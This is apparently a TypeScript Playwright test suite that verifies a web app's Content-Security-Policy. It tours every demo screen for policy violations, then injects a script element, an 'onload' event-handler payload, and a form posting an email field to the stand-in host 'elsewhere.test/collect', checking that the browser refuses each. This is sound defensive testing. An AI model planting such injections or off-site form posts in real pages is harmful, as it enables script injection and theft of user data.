// The page's Content-Security-Policy: every screen of the demo apps works under it, and script put into the page
// by anything but the build is refused by the policy itself (the browser reports the violation).

import assert from 'node:assert/strict';
import { describe, it } from 'node:test';
import type { Page } from 'playwright-core';
import { ALL_PARTS, tour } from '../scripts/screen-tour.ts';
import { openPage, useServerAndBrowser } from './harness.ts';

const suite = useServerAndBrowser();

/** Keeps every policy violation the page reports, as "<directive> <blocked address>". */
async function recordViolations(page: Page): Promise<void> {
  // An init script runs in each new document before the page's own scripts, so refusals during
  // loading are caught as well. Each document starts with an empty list.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
}

/** Opens the main app's home, and the directive of the next violation of the policy that the page reports. */
async function openHomeForViolation() {
  const { page, context } = await openPage(suite.browser);
  await page.goto(`${suite.server.url}/`);
  await page.locator('page-home').waitFor();
  const violation = page.evaluate(
    () =>
      new Promise<string>((resolve) =>
        document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), {
          once: true,
        }),
      ),
  );
  return { page, context, violation };
}

describe("the page's content security policy", { concurrency: true }, () => {
  it('no screen of the demo apps meets a refusal of the policy', async () => {
    const violations: string[] = [];
    let stops = 0;
    await tour({
      browser: suite.browser,
      server: suite.server,
      languages: ['en-US'],
      parts: ALL_PARTS,
      failures: false,
      preparePage: recordViolations,
      async onStop({ label, page }) {
        stops += 1;
        // splice(0) takes the entries out while reading them, so a violation is reported once,
        // under the label of the first stop after it happened.
        const seen = await page.evaluate(() =>
          (window as unknown as { __violations?: string[] }).__violations?.splice(0),
        );
        violations.push(...(seen ?? []).map((violation) => `${label}: ${violation}`));
      },
    });
    // A tour that stopped nowhere would also leave the list of violations empty. This check keeps
    // the next one from passing for that reason.
    assert.ok(stops > 20, `the tour made only ${stops} stops`);
    assert.deepEqual(violations, []);
  });

  const injections = [
    {
      what: 'a script element',
      directive: 'script-src-elem',
      // Playwright sends the function's source to the page, so it may use only what exists there
      // and no variable of this file.
      inject: () => {
        const script = document.createElement('script');
        script.textContent = 'window.__injected = true;';
        document.body.append(script);
      },
    },
    {
      what: 'an event handler attribute',
      directive: 'script-src-attr',
      inject: () => {
        const holder = document.createElement('div');
        holder.innerHTML = '<img src="data:," onload="window.__injected = true" alt="">';
        document.body.append(holder);
      },
    },
  ];
  for (const { what, directive, inject } of injections) {
    it(`refuses ${what} injected into the page`, async () => {
      const { page, context, violation } = await openHomeForViolation();
      await page.evaluate(inject);
      // Either the policy reports the refusal, or (without a policy) the injected code runs.
      const outcome = await Promise.race([
        violation,
        page
          .waitForFunction(() => (window as unknown as { __injected?: boolean }).__injected === true)
          .then(() => 'the injected code ran'),
      ]);
      assert.equal(outcome, directive);
      assert.equal(await page.evaluate(() => (window as unknown as { __injected?: boolean }).__injected), undefined);
      await context.close();
    });
  }

  it('keeps a form of owner markup from posting off-site and taking the app away', async () => {
    const { page, context, violation } = await openHomeForViolation();
    await page.route('https://elsewhere.test/**', (route) => route.fulfill({ body: 'collected' }));
    const navigatedAway = page.waitForURL((url) => url.hostname === 'elsewhere.test').then(() => 'the app was left');
    await page.evaluate(() => {
      const holder = document.createElement('div');
      holder.innerHTML =
        '<form action="https://elsewhere.test/collect" method="post"><input name="email" value="a@b.test"></form>';
      document.body.append(holder);
      holder.querySelector('form')!.requestSubmit();
    });
    assert.equal(await Promise.race([violation, navigatedAway]), 'form-action');
    assert.equal(new URL(page.url()).origin, suite.server.url);
    await context.close();
  });
});
